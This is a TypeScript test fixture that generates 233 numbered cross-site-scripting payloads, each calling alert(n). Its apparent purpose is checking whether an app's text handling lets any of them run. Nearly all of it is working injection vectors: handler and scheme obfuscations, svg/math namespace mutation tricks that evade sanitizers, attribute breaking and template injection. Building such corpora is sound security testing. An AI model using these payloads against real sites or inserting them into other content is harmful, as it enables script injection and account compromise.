/**
 * A corpus of markup-injection payloads for every text the service hands the app. Each payload calls
 * `alert(n)` with its own number when it runs, so a journey that watches dialogs knows which one got through.
 * Written as families (scripts, event handlers, javascript: and data: links with entity and whitespace tricks,
 * svg and math namespaces, unclosed tags, comments, attribute breaking) and expanded here.
 */

const RUN = '\u0000RUN\u0000';

/**
 * These sixteen templates come first in `expand`, so they are payloads 1 to 16. The noscript entry
 * depends on the parser: with scripting on, the element's content is raw text and ends at the
 * `</noscript>` inside the title, which leaves the img as live markup.
 */
const SCRIPTS = [
  `<script>${RUN}</script>`,
  `<SCRIPT>${RUN}</SCRIPT>`,
  `<script src="data:text/javascript,${RUN}"></script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<script>/*</script><svg onload=${RUN}>*/`,
  `<script type="module">${RUN}</script>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<object data="data:text/html,<script>${RUN}</script>"></object>`,
  `<embed src="data:text/html,<script>${RUN}</script>">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="javascript:${RUN}//"><a href="/">tap</a>`,
  `<link rel="import" href="data:text/html,<script>${RUN}</script>">`,
  `<style>@import 'javascript:${RUN}';</style>`,
  `<div style="background:url(javascript:${RUN})">styled</div>`,
  `<template><script>${RUN}</script></template>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
];

/** An element and its handler, each written with several quotings and separators. */
const HANDLERS = [
  ['img src=x', 'onerror'],
  ['svg', 'onload'],
  ['input autofocus', 'onfocus'],
  ['b', 'onmouseover'],
  ['a', 'onclick'],
  ['details open', 'ontoggle'],
  ['video src=x', 'onerror'],
  ['body', 'onload'],
  ['marquee', 'onstart'],
  ['div style="animation-name:spin"', 'onanimationstart'],
] as const;
/**
 * Each function gets the `RUN` marker, not the final code, so the marker ends up inside the
 * quoting and `hostileCorpus` fills it in later.
 */
const QUOTINGS = [
  (code: string) => code,
  (code: string) => `"${code}"`,
  (code: string) => `'${code}'`,
  (code: string) => ` = "${code}"`.trimStart(),
  (code: string) => `"${code.replace(/a/g, '&#97;')}"`,
];
/**
 * The space stays first because `expand` skips index 0: the quotings already put a space before
 * the handler.
 */
const SEPARATORS = [' ', '/', '\n', '\t'];

/** Addresses that run code when followed, with the tricks that slip past a naive scheme check. */
const ADDRESSES = [
  `javascript:${RUN}`,
  `JaVaScRiPt:${RUN}`,
  ` javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `java\nscript:${RUN}`,
  `java&#x09;script:${RUN}`,
  `jav&#x0D;ascript:${RUN}`,
  `&#106;avascript:${RUN}`,
  `&#x6A;avascript:${RUN}`,
  `&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${RUN}`,
  `javascript&colon;${RUN}`,
  `javascript&#58;${RUN}`,
  `\u0001javascript:${RUN}`,
  `vbscript:${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `DATA:text/html,<script>${RUN}</script>`,
  `data:text/html;base64,${RUN}B64`,
  `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>`,
];
/**
 * The address lands in a double-quoted attribute, so an entry of `ADDRESSES` must not contain a
 * double quote; the svg one uses single quotes for that reason. Character references such as
 * `&#106;` are decoded by the HTML parser before the address is read.
 */
const LINKS = [
  (href: string) => `<a href="${href}">tap</a>`,
  (href: string) => `<area href="${href}">`,
  (href: string) => `<svg><a xlink:href="${href}"><text y="20">tap</text></a></svg>`,
  (href: string) => `<math><a href="${href}">tap</a></math>`,
  (href: string) => `<iframe src="${href}"></iframe>`,
];

/**
 * Inside svg and math a style element holds parsed markup, while in plain HTML it holds raw text.
 * Several entries rest on that difference: `</style>` within a title or id is attribute text in
 * one reading and ends the element in the other, so markup that is parsed, written out and parsed
 * again can change meaning.
 */
const NAMESPACES = [
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><set attributeName=onmouseover to=${RUN}>`,
  `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`,
  `<svg><style><img src=x onerror=${RUN}></style></svg>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<math><mi xlink:href="javascript:${RUN}">tap</mi></math>`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${RUN}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<math href="javascript:${RUN}">tap</math>`,
];

/**
 * A tag still open at the end of the input is dropped by the HTML parser, so the entries without a
 * closing `>` only take effect when the text placed after them supplies one.
 */
const UNCLOSED = [
  `<img src=x onerror=${RUN}`,
  `<script>${RUN}`,
  `<a href="javascript:${RUN}">tap`,
  `<img src="x" onerror="${RUN}"`,
  `<b onmouseover=${RUN}>bold`,
  `<<img src=x onerror=${RUN}>>`,
  `<img src="x onerror=${RUN}`,
  `<svg onload=${RUN}`,
  `<iframe src="javascript:${RUN}"`,
  `<details open ontoggle=${RUN}`,
];

/**
 * `<!-->` and `<!--->` are complete, empty comments in HTML, so what follows them is markup.
 * Outside svg and math, `<![CDATA[` and `<?` open a comment that ends at the first `>`.
 */
const COMMENTS = [
  `<!--<img src=x onerror=${RUN}>-->`,
  `<!-- --><img src=x onerror=${RUN}><!-- -->`,
  `<!--><img src=x onerror=${RUN}>-->`,
  `<!---><img src=x onerror=${RUN}>-->`,
  `<!--[if]><script>${RUN}</script><![endif]-->`,
  `<![CDATA[><img src=x onerror=${RUN}>]]>`,
  `<?xml ><img src=x onerror=${RUN}>?>`,
  `--><img src=x onerror=${RUN}>`,
  `<!-- <a title="--><img src=x onerror=${RUN}>"> -->`,
];

/**
 * Which entry matters depends on where the text is inserted: a quoted attribute, the content of a
 * textarea or title, a template literal or a `{{ }}` expression.
 */
const ATTRIBUTE_BREAKING = [
  `"><img src=x onerror=${RUN}>`,
  `'><img src=x onerror=${RUN}>`,
  `" onmouseover="${RUN}`,
  `' onmouseover='${RUN}`,
  `" autofocus onfocus="${RUN}`,
  `"><svg onload=${RUN}>`,
  `</textarea><img src=x onerror=${RUN}>`,
  `</title><img src=x onerror=${RUN}>`,
  `</style><img src=x onerror=${RUN}>`,
  `</script><img src=x onerror=${RUN}>`,
  `</noscript><img src=x onerror=${RUN}>`,
  `\`-${RUN}-\``,
  `{{constructor.constructor('${RUN}')()}}`,
  `\${${RUN}}`,
  `<img src=x alt="\`" onerror=${RUN}>`,
  `<a href="https://example.org/" onclick=${RUN}>a good link</a>`,
];

/**
 * The order of the returned list fixes the numbers: handlers are 17 to 96, links 97 to 186, and
 * the last family ends at 233. An entry added or moved renumbers the payloads after it.
 */
function expand(): string[] {
  // Five quotings and three separators give eight payloads per pair, 80 in all. The closing tag
  // uses the first word only, so `details open` ends with `</details>`.
  const handlers = HANDLERS.flatMap(([element, handler]) => [
    ...QUOTINGS.map((quote) => `<${element} ${handler}=${quote(RUN)}>hostile</${element.split(' ')[0]}>`),
    ...SEPARATORS.slice(1).map((separator) => `<${element}${separator}${handler}=${RUN}>`),
  ]);
  // The address is the outer loop: 18 addresses in 5 links give 90 payloads, and the five for one
  // address are neighbours.
  const links = ADDRESSES.flatMap((address) => LINKS.map((link) => link(address)));
  return [...SCRIPTS, ...handlers, ...links, ...NAMESPACES, ...UNCLOSED, ...COMMENTS, ...ATTRIBUTE_BREAKING];
}

/** Every payload, numbered from 1; `run(n)` is the code that payload n carries. */
export function hostileCorpus(run: (n: number) => string = (n) => `alert(${n})`): string[] {
  return expand().map((template, i) => {
    const code = run(i + 1);
    // The Base64 marker has to go first, because the split would consume its `RUN` and leave a
    // bare `B64` behind. This concerns payloads 177 to 181. Joining puts the code in literally,
    // whereas a replacement text would give `$` sequences a special meaning.
    return template
      .replace(`${RUN}B64`, Buffer.from(`<script>${code}</script>`).toString('base64'))
      .split(RUN)
      .join(code);
  });
}
